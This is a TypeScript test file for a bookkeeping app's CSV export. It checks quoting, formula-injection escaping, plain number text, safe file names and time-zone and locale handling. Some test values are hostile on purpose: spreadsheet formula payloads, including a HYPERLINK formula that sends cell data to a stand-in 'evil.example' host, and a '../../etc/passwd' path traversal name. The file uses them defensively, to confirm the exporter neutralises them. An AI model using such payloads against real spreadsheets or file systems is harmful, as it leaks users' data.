/*
 * Checks the CSV export from both sides: toCsv's exact output, and parseCsv reading that output
 * back to the stored values. Number text and file names have their own tables of cases. The last
 * block runs toCsv in child processes, because a time zone and locale set from outside have to be
 * there when Node starts.
 */
import { spawnSync } from 'node:child_process';
import { join } from 'node:path';
import { csvFileName, parseCsv, plainNumber, toCsv, type CsvTransaction } from './csv';

const row = (
  desc: string,
  amount: number,
  extra: Partial<CsvTransaction> = {},
): CsvTransaction => ({
  project: 'Barn roof',
  client: 'Ann',
  createdAt: '2024-03-09 10:15:00.000',
  amount,
  desc,
  ...extra,
});

describe('CSV of transactions', () => {
  // Each text here would break a naive writer: by its quotes, separators or line breaks, or by a
  // first character that a spreadsheet takes for a formula.
  const hostile: [string, CsvTransaction][] = [
    ['quotes', row('O\'Brien "big" job', 10)],
    ['commas', row('Sand, gravel, cement', -20)],
    ['newlines', row('line one\r\nline two\nthree', 30)],
    ['emoji', row('🏗️👷‍♀️ site', 40)],
    ['right-to-left text', row('مشروع البناء', 50)],
    ['a formula', row('=1+1', -1)],
    ['an at-sign function', row('@SUM(A1)', -2)],
    ['a negative number as text', row('-5', -3)],
    ['a plus sign', row('+44 phone', 4)],
    [
      'a formula in the project and client',
      row('Cement', 5, { project: '=HYPERLINK("x")', client: '-Bob' }),
    ],
    ['0.1', row('Tenth', 0.1)],
    ['-1234.5', row('Bricks', -1234.5)],
    ['1e-7', row('Tiny', 1e-7)],
    ['1e12', row('Huge', 1e12)],
  ];

  it.each(hostile)('reads %s back as stored', (_, transaction) => {
    const [header, cells] = parseCsv(toCsv([transaction]));
    expect(header).toEqual(['Project', 'Client', 'Date', 'Type', 'Description', 'Amount']);
    expect(cells).toEqual([
      transaction.project,
      transaction.client,
      '2024-03-09',
      transaction.amount < 0 ? 'Expense' : 'Income',
      transaction.desc,
      plainNumber(transaction.amount),
    ]);
    // The text must give back the identical number, not a close one, so 1e-7 may lose nothing on
    // its way through "0.0000001".
    expect(Number(cells?.[5])).toBe(transaction.amount);
  });

  it('escapes text a spreadsheet would run, and leaves amounts numbers', () => {
    const csv = toCsv([row('=1+1', -1234.5), row('@SUM(A1)', 2), row('-5', -0.1)]);
    // Guarded cells are quoted too, though they hold no comma. The negative amount goes out bare:
    // it starts with "-" like a formula, but the amount column is not guarded.
    expect(csv.split('\r\n')).toEqual([
      'Project,Client,Date,Type,Description,Amount',
      `Barn roof,Ann,2024-03-09,Expense,"'=1+1",-1234.5`,
      `Barn roof,Ann,2024-03-09,Income,"'@SUM(A1)",2`,
      `Barn roof,Ann,2024-03-09,Expense,"'-5",-0.1`,
    ]);
  });

  it.each([
    [
      'a formula',
      '=HYPERLINK("http://evil.example/?"&A1,"Open")',
      `"'=HYPERLINK(""http://evil.example/?""&A1,""Open"")"`,
    ],
    ['a sign', '+1', `"'+1"`],
    ['plain text', 'last week', 'last week'],
  ])('writes a date it cannot read, %s, as guarded text', (_, createdAt, cell) => {
    // An unreadable date falls back to its stored text, which goes through the same guard as the
    // other text cells; "last week" needs neither apostrophe nor quotes.
    const csv = toCsv([row('Cement', -1, { createdAt })]);
    expect(csv.split('\r\n')[1]).toBe(`Barn roof,Ann,${cell},Expense,Cement,-1`);
    expect(parseCsv(csv)[1]?.[2]).toBe(createdAt);
  });

  // String() switches to an exponent for very small and very large numbers, and plainNumber moves
  // the point itself: 1.25e+21 has digits "125" and its point at 1 + 21 = 22, so 19 zeros follow.
  it.each([
    [0.1, '0.1'],
    [-1234.5, '-1234.5'],
    [1e-7, '0.0000001'],
    [-1.5e-9, '-0.0000000015'],
    [1e12, '1000000000000'],
    [1.25e21, '1250000000000000000000'],
    [0, '0'],
    [27.5, '27.5'],
  ])('writes %p as %s', (value, text) => {
    expect(plainNumber(value)).toBe(text);
    expect(Number(text)).toBe(value);
  });

  // NFKD splits "é" into "e" and a combining mark, and the mark then joins the run replaced by one
  // dash. The emoji leaves nothing, hence "project"; undefined stands for all projects.
  it.each([
    ['Barn roof', 'sitebook-barn-roof-20261220.csv'],
    ['../../etc/passwd', 'sitebook-etc-passwd-20261220.csv'],
    ['Café: "Ö" / 2', 'sitebook-cafe-o-2-20261220.csv'],
    ['🏗️', 'sitebook-project-20261220.csv'],
    [undefined, 'sitebook-all-20261220.csv'],
  ])('names the file for %p %s', (name, fileName) => {
    // Month 11 is December. One minute before local midnight, a day taken in UTC would already be
    // the 21st west of Greenwich.
    expect(csvFileName(name, new Date(2026, 11, 20, 23, 59))).toBe(fileName);
  });
});

describe('CSV under other time zones and locales', () => {
  // A fresh process, as the zone and the locale are read when the process starts.
  function exportIn(env: Record<string, string>): string {
    const script = `
      const { toCsv } = require(${JSON.stringify(join(__dirname, 'csv.ts'))});
      process.stdout.write(toCsv([{ project: 'P', client: 'C', desc: 'Cement',
        createdAt: '2021-07-05 00:00:00.000', amount: -1234.5 }]));`;
    const result = spawnSync(process.execPath, ['--import', 'tsx', '-e', script], {
      encoding: 'utf8',
      env: { ...process.env, ...env },
    });
    // spawnSync does not throw when the child fails, so without this a crash would show up as an
    // empty row.
    if (result.status !== 0) throw new Error(result.stderr);
    return result.stdout.split('\r\n')[1] ?? '';
  }

  it.each([
    ['America/Los_Angeles', 'de_DE.UTF-8'],
    ['Pacific/Auckland', 'fr_FR.UTF-8'],
    ['UTC', 'de_DE.UTF-8'],
  ])('a local midnight in %s under %s stays on its day with a plain amount', (tz, locale) => {
    // Local midnight in Auckland is still the day before in UTC, and UTC midnight is the day
    // before in Los Angeles, so a mix-up of zones in either direction changes the date. A German
    // or French decimal comma would change the amount.
    expect(exportIn({ TZ: tz, LANG: locale, LC_ALL: locale })).toBe(
      'P,C,2021-07-05,Expense,Cement,-1234.5',
    );
  });
});
